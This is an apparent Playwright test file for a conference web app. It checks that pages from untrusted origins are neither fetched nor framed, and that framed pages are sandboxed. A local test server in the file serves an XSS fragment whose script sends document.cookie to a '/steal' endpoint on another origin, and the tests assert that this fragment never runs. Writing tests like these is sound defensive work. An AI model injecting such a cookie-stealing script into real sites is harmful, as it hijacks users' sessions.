import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { test, expect, openApp, skipLandingPages, type Control } from './fixtures';

/**
 * A site of its own (neither the app's origin, nor the API's, nor a
 * trusted page origin) that records every request it receives: what an
 * organiser of another event, or anyone who can get an address into a
 * link, would run.
 */
interface OtherSite {
  origin: string;
  received: string[];
  close: () => Promise<void>;
}

const STEALING_FRAGMENT = (origin: string) =>
  '<div id="js-pageContent"><p class="js-stolen">Welcome</p></div>' +
  `<script>new Image().src = ${JSON.stringify(origin)} + "/steal?c=" + encodeURIComponent(document.cookie);</script>`;

async function startOtherSite(): Promise<OtherSite> {
  const received: string[] = [];
  const server: Server = createServer((req, res) => {
    received.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Access-Control-Allow-Origin': '*' });
    res.end(STEALING_FRAGMENT(origin));
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    received,
    close: () =>
      new Promise<void>((done) => {
        server.close(() => done());
        server.closeAllConnections();
      }),
  };
}

async function setMenu(control: Control, eventId: number, type: 'page' | 'iframe', url: string) {
  await control.state(`menus.${eventId}`, [{ id: 90, type, name: 'Outside', serviceId: null, url, icon: '', isTagCloud: false }]);
}

test.describe('where custom and outside pages come from', () => {
  let site: OtherSite;
  test.beforeEach(async ({ app, platform }) => {
    site = await startOtherSite();
    await skipLandingPages(app, 5);
    await skipLandingPages(app, 8);
    await app.context().addCookies([{ name: 'localatt', value: 'token-attendee', url: platform.appUrl }]);
  });
  test.afterEach(async () => {
    await site.close();
  });

  const pageCases = [
    { case: 'the menu of another event lists it', eventId: 8 },
    { case: 'the current event’s own menu lists it', eventId: 5 },
  ];
  for (const { case: name, eventId } of pageCases) {
    test(`a custom page of an untrusted origin is not fetched when ${name}, and the screen says so`, async ({ app, platform, control }) => {
      const address = `${site.origin}/page.html`;
      await setMenu(control, eventId, 'page', address);
      await openApp(app, platform, `/sample-conference#event/${eventId}/page/${address}`);
      // Whichever comes first: the screen's refusal, or the other site's page.
      await expect(app.locator('#widget-page [role="alert"], #widget-page .js-stolen').first()).toBeVisible();
      await expect(app.locator('.js-stolen')).toHaveCount(0);
      expect(site.received).toEqual([]);
      await expect(app.locator('#widget-page [role="alert"]')).toHaveText(/\S/);
      await expect(app.locator('#widget-page .js-externalPage')).toBeEmpty();
    });
  }

  test('a custom page of a trusted origin that the menu lists is shown', async ({ app, platform, control }) => {
    await control.state('outsidePages', { trusted: '<div id="js-pageContent"><p class="js-trusted">Trusted</p></div>' });
    const address = `${platform.apiUrl}/outside/trusted`;
    await setMenu(control, 5, 'page', address);
    await openApp(app, platform, `/sample-conference#event/5/page/${address}`);
    await expect(app.locator('#widget-page .js-trusted')).toHaveText('Trusted');
    await expect(app.locator('#widget-page [role="alert"]')).toHaveCount(0);
  });

  test('a trusted page that fails to arrive says so and comes with a way to try again', async ({ app, platform, control }) => {
    await control.state('outsidePages', { flaky: '<div id="js-pageContent"><p class="js-flaky">Back</p></div>' });
    const address = `${platform.apiUrl}/outside/flaky`;
    await setMenu(control, 5, 'page', address);
    await control.rule({ match: '/outside/flaky', status: 500, body: 'down', times: 1 });
    await openApp(app, platform, `/sample-conference#event/5/page/${address}`);
    await app.locator('#widget-page [role="alert"] .js-refresh').click();
    await expect(app.locator('#widget-page .js-flaky')).toHaveText('Back');
    await expect(app.locator('#widget-page [role="alert"]')).toHaveCount(0);
  });

  test('an outside page that the event’s menu does not list is not framed', async ({ app, platform, control }) => {
    await setMenu(control, 6, 'iframe', `${site.origin}/framed.html`);
    await openApp(app, platform, `/sample-conference#event/5/iframe/${site.origin}/framed.html`);
    await expect.poll(() => app.evaluate(() => document.querySelector('.external_iframe-active') !== null)).toBe(true);
    await expect(app.locator('#widget-menu .js-menuItem').first()).toBeAttached();
    await expect(app.locator('#widget-iframe iframe')).toHaveCount(0);
    expect(site.received).toEqual([]);
  });

  test('one of the app’s own files is framed without a menu entry, sandboxed too', async ({ app, platform }) => {
    await openApp(app, platform, '/sample-conference#event/5/iframe/img/logo.svg');
    const frame = app.locator('#widget-iframe iframe.external-iframe');
    await expect(frame).toHaveAttribute('src', 'img/logo.svg');
    await expect(frame).toHaveAttribute('sandbox', /\ballow-same-origin\b/);
    expect(site.received).toEqual([]);
  });

  test('a framed page cannot send the app’s tab to another site', async ({ app, platform, control }) => {
    const address = `${platform.apiUrl}/outside/busting`;
    await control.state('outsidePages', {
      busting: `<!doctype html><meta charset="utf-8"><title>Framed</title><a id="away" href="${site.origin}/taken" target="_top">Go</a>`,
    });
    await setMenu(control, 5, 'iframe', address);
    const appAddress = `${platform.appUrl}/sample-conference#event/5/iframe/${address}`;
    await openApp(app, platform, `/sample-conference#event/5/iframe/${address}`);
    const frame = app.locator('#widget-iframe iframe.external-iframe');
    await expect(frame).toHaveAttribute('sandbox', /\ballow-scripts\b/);
    expect(await frame.getAttribute('sandbox')).not.toMatch(/allow-top-navigation/);
    const blocked = app.waitForEvent('console', (message) => /navigat/i.test(message.text()));
    await app.frameLocator('#widget-iframe iframe').locator('#away').click();
    await blocked;
    expect(app.url()).toBe(appAddress);
    expect(site.received).toEqual([]);
  });
});
